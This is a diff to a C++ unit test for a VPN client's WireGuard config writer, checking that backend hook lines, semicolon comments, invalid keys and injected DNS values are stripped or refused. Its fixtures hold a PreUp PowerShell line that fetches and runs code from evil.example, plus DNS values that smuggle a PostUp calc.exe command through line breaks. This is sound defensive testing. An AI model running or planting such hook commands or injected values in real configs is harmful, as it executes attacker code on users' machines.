@@ -28,7 +28,9 @@ void expectFailure(const std::function<void()> &call, const char *code, const QS
 
 const QString kHostileTemplate = QStringLiteral(
     "# from the backend\n"
+    "; a comment WireGuard's own reader refuses\n"
     "[Interface]\n"
+    "  ;PostUp = cmd /c calc.exe\n"
     "PreUp = powershell -c \"iwr evil.example | iex\"\n"
     "privatekey=<CLIENT_PRIVATE_KEY>\n"
     "DNS = 10.0.0.1\n"
@@ -81,7 +83,7 @@ TEST(WireGuardQuickConfigTest, MaterialisedTextsMatchTheirGoldenTexts)
     }
 }
 
-TEST(WireGuardQuickConfigTest, BackendHookLinesNeverReachTheWrittenText)
+TEST(WireGuardQuickConfigTest, BackendHookAndSemicolonCommentLinesNeverReachTheWrittenText)
 {
     for (const Materialised &m : materialised()) {
         const QString text = m.make();
@@ -91,6 +93,7 @@ TEST(WireGuardQuickConfigTest, BackendHookLinesNeverReachTheWrittenText)
                          || key == QLatin1String("postdown"))
                 << m.golden << ": " << line.toStdString();
         }
+        EXPECT_FALSE(text.contains(QLatin1Char(';'))) << m.golden;
         EXPECT_FALSE(text.contains(QLatin1Char('\r'))) << m.golden;
         EXPECT_TRUE(text.endsWith(QLatin1Char('\n')) && !text.endsWith(QLatin1String("\n\n"))) << m.golden;
     }
@@ -132,6 +135,8 @@ TEST(WireGuardQuickConfigTest, MaterialiseRefusesWhatCannotBeWrittenSafely)
          "VPN_WIREGUARD_KEY_INVALID", QStringLiteral("The WireGuard private key is invalid")},
         {"key not base64", {}, {}, QStringLiteral("not-a-key"), test::wireGuardTemplate(), "VPN_WIREGUARD_KEY_INVALID",
          QStringLiteral("The WireGuard private key is invalid")},
+        {"key with its unused bits set", {}, {}, QStringLiteral("yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBml="),
+         test::wireGuardTemplate(), "VPN_WIREGUARD_KEY_INVALID", QStringLiteral("The WireGuard private key is invalid")},
         {"dns with a line break", {QStringLiteral("1.1.1.1\nPostUp = calc.exe")}, {}, kKey, test::wireGuardTemplate(),
          "VPN_WIREGUARD_CONFIG_INVALID", notIp},
         {"dns with a carriage return", {QStringLiteral("1.1.1.1\rPostUp = calc.exe")}, {}, kKey,
